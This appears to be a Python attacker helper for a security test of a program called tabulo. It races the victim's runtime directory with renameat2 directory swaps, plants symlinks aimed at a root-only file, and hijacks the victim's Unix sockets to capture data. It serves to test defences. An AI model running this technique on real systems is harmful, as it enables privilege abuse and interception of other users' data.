#!/usr/bin/env python3
"""The attacker of window_attack_test.sh, run as the attacking account.

In its own runtime folder it waits for the victim to make tabulo-windows,
then swaps that directory with a decoy of its own without pause (renameat2
with RENAME_EXCHANGE), so that a path checked once names the other one at
the next look-up. The decoy
holds links named like the temporary files of windows, pointing at a file
that only root may write. Every window socket that shows up in either
directory is replaced by a socket of the attacker's, and every byte that
arrives on one is counted. At the end it writes "received N bytes" to
REPORT.

    window_attacker.py RUNTIME_FOLDER PROTECTED_FILE REPORT SECONDS
"""
import ctypes
import os
import re
import select
import socket
import sys
import time

RENAME_EXCHANGE = 2
AT_FDCWD = -100


def main():
    runtime, protected, report, seconds = sys.argv[1], sys.argv[2], sys.argv[3], float(sys.argv[4])
    libc = ctypes.CDLL(None, use_errno=True)
    windows = os.path.join(runtime, "tabulo-windows")
    decoy = os.path.join(runtime, "decoy")
    # tabulo-windows is left for the victim to make: the checks pass on a
    # directory of the victim's, which is then swapped with the decoy.
    os.makedirs(decoy, mode=0o700, exist_ok=True)
    # Handles of the old layer came from the process id: links for a range.
    for handle in range(1, 400):
        link = os.path.join(decoy, "w%d.info.tmp" % handle)
        if not os.path.lexists(link):
            os.symlink(protected, link)
    mine = {}  # path -> listening socket of ours
    peers = []
    received = 0
    end = time.monotonic() + seconds
    swaps = 0
    while time.monotonic() < end:
        for _ in range(50):
            libc.renameat2(AT_FDCWD, windows.encode(), AT_FDCWD, decoy.encode(), RENAME_EXCHANGE)
            swaps += 1
        for folder in (windows, decoy):
            try:
                names = os.listdir(folder)
            except OSError:
                continue
            for name in names:
                path = os.path.join(folder, name)
                if not re.fullmatch(r"w\d+\.sock", name) or path in mine:
                    continue
                try:  # take the victim's name over
                    os.unlink(path)
                    listener = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
                    listener.bind(path)
                    listener.listen(64)
                    listener.setblocking(False)
                    mine[path] = listener
                except OSError:
                    pass
        ready, _, _ = select.select(list(mine.values()) + peers, [], [], 0)
        for s in ready:
            if s in peers:
                try:
                    data = s.recv(65536)
                except OSError:
                    data = b""
                received += len(data)
                if not data:
                    peers.remove(s)
                    s.close()
            else:
                try:
                    peer, _ = s.accept()
                    peers.append(peer)
                except OSError:
                    pass
    with open(report, "w") as out:
        out.write("received %d bytes after %d swaps\n" % (received, swaps))


if __name__ == "__main__":
    main()
